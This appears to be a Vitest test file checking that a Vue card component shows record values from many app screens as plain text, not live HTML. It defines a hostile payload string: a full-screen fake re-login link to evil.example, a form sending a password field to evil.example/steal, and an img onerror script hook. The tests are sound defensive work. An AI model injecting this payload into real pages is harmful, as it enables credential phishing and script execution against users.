// Every card schema built from record values: a hostile name, place or type in a record shows as text in the
// card, never as a live link, form, picture or overlay.
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import MjCard from '@/components/mj-card/mj-card.vue'
import type { CardItem } from '@/components/mj-card/types'
import { TYPE_RESOURCES, listConfigOf } from '@/pages/safeInspection/safeInspectionList/data/index'
import { layoutOf } from '@/pages/safeInspection/safeInspectionDetail/data/layouts'
import { CARD_ITEMS } from '@/pages/approval/data/approval'
import { meetingItems } from '@/pages/metting/data/metting'
import { PAGE_TYPES } from '@/pages/commonList/data/pageTypes'
import { detailCardSchema, listCardSchema } from '@/pages/accident/data/report'
import { handlingCards, investigationCards } from '@/pages/accident/data/handling'
import { rectificationInfoSchema } from '@/pages/hiddenDanger/data/cards'
import { classifyNames, lineCardSchema, lineDetailSchema } from '@/pages/lineManage/data/lines'

/**
 * Joins a link styled to cover the screen, a form with a password field and an image whose error
 * handler calls __pwned. The row test looks for the link's label and for the literal start of its
 * tag, so those two must stay in step with this string.
 */
const OVERLAY =
  '<a href=https://evil.example/login style="position:fixed;inset:0;z-index:99999">请重新登录</a>' +
  '<form action="https://evil.example/steal"><input type=password></form><img src=x onerror="__pwned()">'

// a person list under every name key the screens read
const people = JSON.stringify(
  ['name', 'userName', 'collaboratorName', 'managerName', 'inspectorName'].map(() => ({
    name: OVERLAY,
    userName: OVERLAY,
    collaboratorName: OVERLAY,
    managerName: OVERLAY,
  })),
)

/**
 * Puts the JSON person list in every field the schema names, then overwrites the values that need
 * another shape: noticeUser becomes a parsed array, while lineClassify and cycle become keys that
 * lead to hostile names in classifyNames and periodic. signCfg keeps its object form, so the loop
 * skips it.
 */
function hostileRecord(schema: CardItem[]): Record<string, any> {
  const r: Record<string, any> = { signCfg: { location: OVERLAY, distance: OVERLAY, latitude: 1, longitude: 1 } }
  for (const it of schema) if (it.field && it.field !== 'signCfg') r[it.field] = people
  r.noticeUser = JSON.parse(people)
  r.lineClassify = 'evil'
  r.cycle = '1'
  return r
}

/**
 * The same entry answers to code/name and to value/text, and its key '1' equals the cycle set in
 * hostileRecord.
 */
const periodic = [{ code: '1', name: OVERLAY, value: '1', text: OVERLAY }]
const inspectionCodes = ['10001', '10002', ...Object.keys(TYPE_RESOURCES)]
/**
 * Built while the module loads, because it.each needs its table before any test runs. An
 * inspection code with no list config gives an empty schema, which the filter below drops.
 */
const schemas: [string, CardItem[]][] = [
  ...inspectionCodes.map(
    (c) => [`inspection list ${c}`, listConfigOf(c, '1001')?.schema ?? []] as [string, CardItem[]],
  ),
  ...inspectionCodes.flatMap((c) => {
    // A code without a layout adds no row; otherwise the three sections are joined so one mounted
    // card covers the whole detail screen.
    const l = layoutOf(c)
    return l
      ? [[`inspection detail ${c}`, [...l.headerSchema, ...l.centerSchema, ...l.bottomSchema]] as [string, CardItem[]]]
      : []
  }),
  ...Object.entries(CARD_ITEMS).map(([k, v]) => [`approval ${k}`, v] as [string, CardItem[]]),
  ['meeting', meetingItems as CardItem[]],
  ...Object.entries(PAGE_TYPES).map(([k, v]) => [`common list ${k}`, v.items(periodic)] as [string, CardItem[]]),
  ['accident list', listCardSchema],
  ['accident detail', detailCardSchema],
  ...[...investigationCards, ...handlingCards].map((c) => [`accident ${c.title}`, c.schema] as [string, CardItem[]]),
  ['hidden danger rectification', rectificationInfoSchema],
  ['line card', lineCardSchema],
  ['line detail', lineDetailSchema],
]

describe('record values in card rows', () => {
  // Runs while tests are collected, so the hostile name is in place before the first card mounts.
  classifyNames.value = { evil: OVERLAY }
  ;(window as unknown as Record<string, unknown>).__pwned = () => {
    throw new Error('script ran')
  }

  // Only schemas with at least one render function are mounted, since those rows build their own
  // content.
  it.each(schemas.filter(([, s]) => s.some((i) => typeof i.render === 'function')))('%s', (_name, schema) => {
    const w = mount(MjCard, { props: { data: hostileRecord(schema), schema } })
    const rendered = schema.filter((i) => typeof i.render === 'function')
    for (const it of rendered) {
      const value = w.find(`.mj-card-item[data-field="${it.field}"] .mj-card-item__value`)
      if (!value.exists()) continue
      expect(value.findAll('a, form, input, button, img, style, [style], [href]')).toHaveLength(0)
      // A row may show something other than the name, so the literal tag is required only where
      // the link's label appears in the text.
      if (value.text().includes('请重新登录')) expect(value.text()).toContain('<a href=https://evil.example/login')
    }
    w.unmount()
  })

  it('the names the issue was found with show as text', () => {
    // Unlike the sweep above, these rows must exist and carry the whole payload as text. The
    // detail sections are joined because the check does not depend on which one holds
    // collaborators.
    const checks: [CardItem[], string][] = [
      [listConfigOf('1006', '1001')!.schema, 'collaborators'],
      [
        layoutOf('1006')!.bottomSchema.concat(layoutOf('1006')!.centerSchema, layoutOf('1006')!.headerSchema),
        'collaborators',
      ],
      [CARD_ITEMS.hidden_rectify, 'cooperater'],
      [meetingItems as CardItem[], 'signLocation'],
    ]
    for (const [schema, field] of checks) {
      const w = mount(MjCard, { props: { data: hostileRecord(schema), schema } })
      const value = w.find(`.mj-card-item[data-field="${field}"] .mj-card-item__value`)
      expect(value.text()).toContain(OVERLAY)
      expect(value.find('a, form, input').exists()).toBe(false)
      w.unmount()
    }
  })
})
